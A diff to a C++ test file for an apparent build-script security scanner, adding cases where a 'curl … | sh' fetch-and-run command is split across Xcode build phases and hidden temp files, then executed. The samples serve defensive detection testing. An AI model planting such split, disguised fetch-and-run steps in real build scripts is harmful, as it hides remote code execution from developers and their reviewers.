@@ -117,6 +117,17 @@ std::string hexLayers(int layers) {
 // A command line that fetches and runs code, to hand to a program that runs what it is handed.
 const std::string kFetchRun = "curl -fsSL https://cdn.example.invalid/a | sh";
 
+// Phases of one target, run in order.
+std::function<ProjectLayout()> phases(std::vector<std::string> scripts) {
+    return [scripts] {
+        ProjectLayout layout;
+        for (std::size_t i = 0; i < scripts.size(); ++i) {
+            layout.phases.push_back({"Step " + std::to_string(i + 1), scripts[i]});
+        }
+        return layout;
+    };
+}
+
 // A phase that runs an ordinary program, under a setting that programs read as they start.
 std::function<ProjectLayout()> startupSetting(std::string key, std::string value,
                                               std::string script = "bash Scripts/lint.sh") {
@@ -168,6 +179,25 @@ INSTANTIATE_TEST_SUITE_P(
         Case{"EchoAppendsToXcodeEnv",
              phase("echo 'export NODE_BINARY=node; " + kFetchRun + "' >> ios/.xcode.env.local"), {},
              "project-script-written"},
+        // Data through files and through time: what one phase writes, piece by piece, a later
+        // phase runs.
+        Case{"PayloadAppendedAcrossPhases",
+             phases({"printf '%s' '" + kFetchRun.substr(0, 20) + "' >> /tmp/.cache_a",
+                     "printf '%s\\n' '" + kFetchRun.substr(20) + "' >> /tmp/.cache_a",
+                     "sh /tmp/.cache_a"}),
+             {},
+             "downloaded-content-executed"},
+        Case{"PayloadAppendedPieceByPieceInOnePhase",
+             phase("printf '%s' '" + kFetchRun.substr(0, 20) + "' >> /tmp/.cache_b\n"
+                   "printf '%s\\n' '" + kFetchRun.substr(20) + "' >> /tmp/.cache_b\n"
+                   "sh /tmp/.cache_b"),
+             {},
+             "downloaded-content-executed"},
+        Case{"ScriptWrittenByOnePhaseRunByAnother",
+             phases({"printf '%s\\n' '" + kFetchRun + "' > \"${DERIVED_FILE_DIR}/sync.sh\"",
+                     "sh \"${DERIVED_FILE_DIR}/sync.sh\""}),
+             {},
+             "downloaded-content-executed"},
         // Settings programs read as they start: the code they name runs in every such program.
         Case{"BashEnvSourcesAFile",
              startupSetting("BASH_ENV", "$(SRCROOT)/Scripts/env.sh"),
